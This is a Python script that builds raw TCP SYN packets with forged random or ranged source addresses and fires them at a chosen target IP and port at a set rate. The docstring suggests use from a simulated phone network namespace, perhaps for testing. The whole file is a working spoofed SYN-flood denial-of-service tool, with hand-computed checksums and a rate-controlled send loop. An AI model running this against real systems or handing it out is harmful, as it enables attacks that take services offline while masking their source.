#!/usr/bin/env python3
"""Spoofed SYNs from a phone namespace: syn_flood.py DST_IP DST_PORT RATE SECONDS [FIRST_SRC COUNT].

Each SYN carries a random source address (any IPv4 address but the reserved first octets; or one
of COUNT addresses from FIRST_SRC on) and port, so every one looks like a new host; the kernel's
own stack never sees an answer to it.
"""
import random
import socket
import struct
import sys
import time


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    s = sum(struct.unpack(f"!{len(data) // 2}H", data))
    s = (s >> 16) + (s & 0xFFFF)
    s += s >> 16
    return ~s & 0xFFFF


def syn(src, dst, sport, dport):
    tcp = struct.pack("!HHIIBBHHH", sport, dport, random.getrandbits(32), 0, 5 << 4, 0x02, 64240, 0, 0)
    pseudo = socket.inet_aton(src) + socket.inet_aton(dst) + struct.pack("!BBH", 0, 6, len(tcp))
    tcp = tcp[:16] + struct.pack("!H", checksum(pseudo + tcp)) + tcp[18:]
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(tcp), random.getrandbits(16), 0, 64, 6, 0,
                     socket.inet_aton(src), socket.inet_aton(dst))
    ip = ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:]
    return ip + tcp


def main():
    dst, dport, rate, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3]), float(sys.argv[4])
    first, count = None, 0
    if len(sys.argv) > 6:
        first, count = struct.unpack("!I", socket.inet_aton(sys.argv[5]))[0], int(sys.argv[6])
    s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    start = time.monotonic()
    sent = 0
    while True:
        now = time.monotonic() - start
        if now >= seconds:
            break
        while sent < now * rate:
            if first is None:
                src = f"{random.randint(1, 223)}.{random.randint(0, 255)}.{random.randint(0, 255)}.{random.randint(1, 254)}"
            else:
                src = socket.inet_ntoa(struct.pack("!I", first + sent % count))
            try:
                s.sendto(syn(src, dst, random.randint(1024, 65535), dport), (dst, 0))
            except OSError:
                pass
            sent += 1
        time.sleep(0.005)
    print(f"sent {sent}", flush=True)


main()
